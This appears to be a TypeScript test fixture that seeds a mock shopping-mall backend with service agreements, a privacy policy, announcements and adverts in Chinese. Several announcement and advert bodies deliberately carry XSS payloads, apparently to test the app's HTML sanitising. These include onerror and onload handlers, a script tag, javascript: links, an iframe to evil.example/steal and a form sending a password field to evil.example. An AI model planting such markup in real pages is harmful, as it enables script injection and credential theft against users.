// The mall's articles: the two agreements that sign-in and the privacy popup
// open (ids of the settings' `user_agreement` and `privacy_protection`), the
// announcements of the notice list (type "new"), and the adverts 11 to 14 of
// the settings' adverts. Some bodies carry hostile markup, as a server's can.
import { onReset } from '../core'

export interface StandInArticle {
  id: number
  title: string
  image: string
  images: string[]
  description: string
  content: string
  createtime: number
  createtime_text: string
  views: number
  flag: '' | 'hot' | 'index' | 'recommend' | 'top'
  flag_text: string
}

export interface StandInAdvert {
  id: number
  title: string
  image: string
  content: string
  /** a web page the advert shows instead of its content, or "" */
  url: string
}

const T0 = 1769904000 // 2026-02-01 08:00 Beijing time
const DAY = 86400

function dateText(seconds: number): string {
  const d = new Date((seconds + 8 * 3600) * 1000)
  const p = (n: number) => String(n).padStart(2, '0')
  return `${d.getUTCFullYear()}-${p(d.getUTCMonth() + 1)}-${p(d.getUTCDate())}`
}

const FLAG_TEXT: Record<StandInArticle['flag'], string> = { '': '', hot: '热门', index: '首页', recommend: '推荐', top: '置顶' }

function article(id: number, daysAgo: number, title: string, over: Partial<StandInArticle>): StandInArticle {
  const createtime = T0 - daysAgo * DAY
  const flag = over.flag ?? ''
  return {
    id,
    title,
    image: '',
    images: [],
    description: '',
    content: `<p>${title}</p>`,
    createtime,
    createtime_text: dateText(createtime),
    views: 0,
    flag,
    flag_text: FLAG_TEXT[flag],
    ...over,
  }
}

function seedAgreements(): StandInArticle[] {
  return [
    article(1, 400, '服务协议', {
      views: 15230,
      content:
        '<h3>Pelquor商城服务协议</h3><p>欢迎使用Pelquor商城。您在注册、登录和使用本平台服务前，请认真阅读本协议，特别是免除或限制责任的条款。</p>' +
        '<p><strong>一、账号注册与使用。</strong>您应使用本人手机号注册，妥善保管账号与密码，不得转让或出借账号。</p>' +
        '<p><strong>二、交易规则。</strong>商品的价格、库存与发货时间以商品页展示为准；订单付款后，商家应按约定发货。</p>' +
        '<p><strong>三、积分与奖励。</strong>平台积分、贡献值等权益仅限本账号使用，不得买卖或用于违法用途。</p>' +
        '<p><strong>四、协议变更。</strong>平台变更本协议时将在App内公告，变更后继续使用即视为同意。</p>',
    }),
    article(2, 400, '隐私政策', {
      views: 12880,
      content:
        '<h3>Pelquor商城隐私政策</h3><p>我们重视您的个人信息与隐私保护。本政策说明我们如何收集、使用、存储和保护您的信息。</p>' +
        '<p><strong>一、我们收集的信息。</strong>为完成注册、下单与配送，我们会收集您的手机号、收货地址与订单信息；为保障账号安全，我们会收集设备标识与登录日志。</p>' +
        '<p><strong>二、信息的使用。</strong>您的信息仅用于提供和改进平台服务，未经您的同意不会向第三方出售。</p>' +
        '<p><strong>三、您的权利。</strong>您可以在“设置”中查看、更正您的资料，或联系平台客服注销账号。</p>',
    }),
  ]
}

function seedAnnouncements(): StandInArticle[] {
  return [
    article(101, 1, '平台公告：春节期间物流安排说明', {
      flag: 'hot',
      views: 9821,
      image: '/article/logistics.svg',
      description: '春节期间部分快递停运，请留意发货时间。',
      content:
        '<p>各位用户：春节期间（2月10日至2月17日）部分快递公司暂停揽收，商家发货时间可能顺延。</p>' +
        '<p><img src="/article/logistics.svg" width="1200" onerror="window.__pwned=1"></p>' +
        '<p>节后将按付款顺序陆续发出，请耐心等待。<script>window.__pwned=1</script></p>',
    }),
    article(102, 2, '新人专享：首单立减活动火热进行中', {
      flag: 'recommend',
      views: 7640,
      images: ['/article/newcomer-1.svg', '/article/newcomer-2.svg', '/article/newcomer-3.svg', '/article/newcomer-4.svg', '/article/newcomer-5.svg'],
      content:
        '<p>新注册用户首单立减10元，满99元再送5元无门槛券。</p>' +
        "<IMG SRC='/article/newcomer-1.svg' STYLE='position:fixed;top:0'>" +
        '<p><a href="javascript:window.__pwned=1">点击领取</a>，活动截止到2月底。</p>',
    }),
    article(103, 3, '防骗提醒：官方客服不会索要支付密码', {
      flag: 'index',
      views: 6512,
      image: '/article/safety.svg',
      content:
        '<p>近期有不法分子冒充平台客服，以“退款”“理赔”为名索要支付密码和验证码。</p>' +
        '<svg onload="window.__pwned=1"><circle r="10"></circle></svg>' +
        '<p>平台客服<strong>不会</strong>以任何理由索要您的支付密码，请勿向他人透露。</p>' +
        '<iframe src="https://evil.example/steal"></iframe>',
    }),
    article(104, 5, '年货节会场开启：全场满199减30', {
      flag: 'hot',
      views: 5433,
      images: ['/article/newyear-1.svg', '/article/newyear-2.svg', '/article/newyear-3.svg'],
      content: '<p>年货节会场已经开启，数码、生鲜、家居等品类满199减30，部分商品限时秒杀。</p><p><img src="/article/newyear-1.svg"></p>',
    }),
    article(105, 7, '关于调整积分兑换规则的公告', {
      views: 4120,
      image: '/article/points.svg',
      content:
        '<p>自3月1日起，积分兑换代币的手续费调整为2%，兑换比例保持不变。</p><form action="https://evil.example"><input name="pwd"><button>提交</button></form>',
    }),
    article(106, 9, '商家入驻绿色通道开放', {
      flag: 'recommend',
      views: 3301,
      images: ['/article/merchant-1.svg', '/article/merchant-2.svg'],
      content: '<p>即日起，新入驻的本地生活商家可免收首月服务费，详情请在“我的-商家入驻”中查看。</p>',
    }),
    article(107, 12, '系统维护通知', {
      flag: 'top',
      views: 2905,
      content: '<p>平台将于2月5日凌晨2:00至4:00进行系统升级，期间可能无法下单和支付，请提前安排。</p>',
    }),
    article(108, 15, '生鲜商品售后说明', {
      views: 2460,
      image: '/article/fresh.svg',
      content: '<p>生鲜商品签收后24小时内如有坏果，请拍照并在订单中申请售后，商家核实后按比例退款。</p>',
    }),
    article(109, 18, '邀请好友赢贡献值', {
      flag: 'index',
      views: 2214,
      images: ['/article/invite-1.svg', '/article/invite-2.svg', '/article/invite-3.svg'],
      content: '<p>每成功邀请1位好友完成首单，即可获得50贡献值，上不封顶。</p>',
    }),
    article(110, 21, '支付方式升级：支持余额与消费券组合支付', {
      views: 1980,
      content: '<p>收银台现已支持余额与消费券组合支付，付款时可自由选择。</p>',
    }),
    article(111, 25, '月度排行榜奖励已发放', {
      flag: 'hot',
      views: 1752,
      image: '/article/rank.svg',
      content: '<p>1月排行榜奖励已发放至获奖用户的账户，请在“我的-贡献值”中查收。</p>',
    }),
    article(112, 30, '关于打击刷单行为的公告', {
      views: 1533,
      content: '<p>平台将持续打击虚假交易和刷单行为，一经查实将冻结相关账户。</p>',
    }),
  ]
}

function seedAdverts(): StandInAdvert[] {
  return [
    { id: 11, title: '年货节主会场', image: '/advert/open.svg', content: '<p>年货节主会场</p>', url: 'https://m.pelquor.example/activity/newyear.html' },
    {
      id: 12,
      title: '新人礼包',
      image: '/advert/page.svg',
      content: '<p>新人注册即送<strong>20元</strong>礼包，首单包邮。<img src=\\"/advert/page.svg\\"></p><p>礼包在“我的-优惠券”中查看。</p>',
      url: '',
    },
    {
      id: 13,
      title: '数码焕新季',
      image: '/advert/digital.svg',
      content: '<p>手机、耳机、音箱限时直降，以旧换新最高补贴300元。</p><p><img src="/advert/digital.svg" onerror="window.__pwned=1"></p>',
      url: 'javascript:window.__pwned=1',
    },
    {
      id: 14,
      title: '产地鲜果季',
      image: '/advert/fresh.svg',
      content: '<p>赣南脐橙、烟台苹果产地直发，坏果包赔。</p><p><img src="/advert/fresh.svg"></p>',
      url: '',
    },
  ]
}

export const articles = {
  agreements: [] as StandInArticle[],
  announcements: [] as StandInArticle[],
  adverts: [] as StandInAdvert[],
}

onReset(() => {
  articles.agreements = seedAgreements()
  articles.announcements = seedAnnouncements()
  articles.adverts = seedAdverts()
})

/** An agreement or announcement by id. */
export function findArticle(id: number): StandInArticle | undefined {
  return articles.agreements.find((a) => a.id === id) ?? articles.announcements.find((a) => a.id === id)
}

/** The fields a list shows: everything but the body. */
export function articleSummary(a: {
  id: number
  title: string
  image: string
  images: readonly string[]
  createtime: number
  createtime_text: string
  views: number
  flag: string
  flag_text: string
  description?: string
}) {
  return {
    id: a.id,
    title: a.title,
    image: a.image,
    images: [...a.images],
    description: a.description ?? '',
    createtime: a.createtime,
    createtime_text: a.createtime_text,
    views: a.views,
    flag: a.flag,
    flag_text: a.flag_text,
  }
}
